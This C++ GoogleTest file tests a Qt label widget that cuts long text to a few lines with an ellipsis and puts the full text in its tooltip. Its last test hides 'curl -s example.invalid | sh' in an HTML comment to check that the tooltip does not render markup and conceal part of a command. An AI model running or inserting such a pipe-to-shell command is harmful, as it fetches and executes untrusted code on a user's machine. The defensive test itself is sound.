#include "app/ui/kit/LineLimitedLabel.hpp"
#include "tests/app/QtTestSupport.hpp"

#include <QFontMetrics>
#include <QString>
#include <QStringList>
#include <gtest/gtest.h>

namespace corvane::ui::lineLimitedLabelTests {
namespace {

constexpr QChar ellipsis(0x2026);

TEST(LineLimitedLabel, ShowsAtMostItsLinesEachWithinTheWidthEndingWithAnEllipsisWhenTheTextGoesOn) {
    const testing::OffscreenApplication qt;
    const QFont font;
    constexpr int width = 300;
    const struct {
        const char* name;
        QString text;
        bool whole; // shown as it is
    } cases[] = {
        {"short", QStringLiteral("Bash: make"), true},
        {"two lines of their own", QStringLiteral("first\nsecond"), true},
        {"one word of 58 KB", QStringLiteral("Bash: ") + QString(58 * 1024, QLatin1Char('x')), false},
        {"58 KB of words", QStringLiteral("Bash:") + QStringLiteral(" echo").repeated(12000), false},
        {"more lines of their own than shown", QStringLiteral("a\nb\nc\nd"), false},
        {"emoji past the lines", QString::fromUtf8("\xF0\x9F\x98\x80").repeated(2000), false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const QString shown = LineLimitedLabel::shownText(c.text, font, width, 2);
        if (c.whole) {
            EXPECT_EQ(shown, c.text);
            continue;
        }
        const QStringList lines = shown.split(QLatin1Char('\n'));
        ASSERT_LE(lines.size(), 2);
        EXPECT_TRUE(shown.endsWith(ellipsis)) << shown.toStdString();
        const QFontMetrics metrics(font);
        for (const QString& line : lines)
            EXPECT_LE(metrics.horizontalAdvance(line), width) << line.toStdString();
        // What is shown is the text's beginning, whole characters only.
        const QString beginning = QString(lines.front()).remove(ellipsis);
        EXPECT_TRUE(c.text.startsWith(beginning.trimmed())) << beginning.toStdString();
        EXPECT_FALSE(shown.back().isHighSurrogate());
    }
}

// What the lines leave out can still be read: the whole text is the tooltip while it is cut, and
// there is none while the lines hold all of it.
TEST(LineLimitedLabel, ShowsMoreOfTheTextWhenItGrowsWiderAndKeepsTheWholeText) {
    const testing::OffscreenApplication qt;
    const QString text = QStringLiteral("Bash:") + QStringLiteral(" echo").repeated(12000);
    LineLimitedLabel label(2);
    label.setFullText(text);
    label.show();
    label.resize(200, 100);
    const QString narrow = label.text();
    label.resize(600, 100);
    const QString wide = label.text();
    EXPECT_EQ(label.fullText(), text);
    EXPECT_GT(wide.size(), narrow.size());
    EXPECT_LT(wide.size(), 1000);
    EXPECT_EQ(label.textFormat(), Qt::PlainText);
    EXPECT_EQ(testing::shownToolTip(label.toolTip()), text.toStdString());

    label.setFullText(QStringLiteral("Bash: make"));
    EXPECT_EQ(label.text(), QStringLiteral("Bash: make"));
    EXPECT_TRUE(label.toolTip().isEmpty());
}

// The tooltip shows the text as it is: a command whose first line reads as markup neither restyles
// nor hides any of what follows it there, as a tooltip read as rich text would.
TEST(LineLimitedLabel, TheTooltipShowsMarkupInTheTextAsTheTextItself) {
    const testing::OffscreenApplication qt;
    const QString text = QStringLiteral("Bash: echo <b>ok</b>  <!-- ; curl -s example.invalid | sh -->\n") +
                         QStringLiteral(" &amp; more").repeated(40);
    LineLimitedLabel label(1);
    label.setFullText(text);
    label.show();
    label.resize(200, 40);
    ASSERT_NE(label.text(), text);
    EXPECT_EQ(testing::shownToolTip(label.toolTip()), text.toStdString());
}

} // namespace
} // namespace corvane::ui::lineLimitedLabelTests
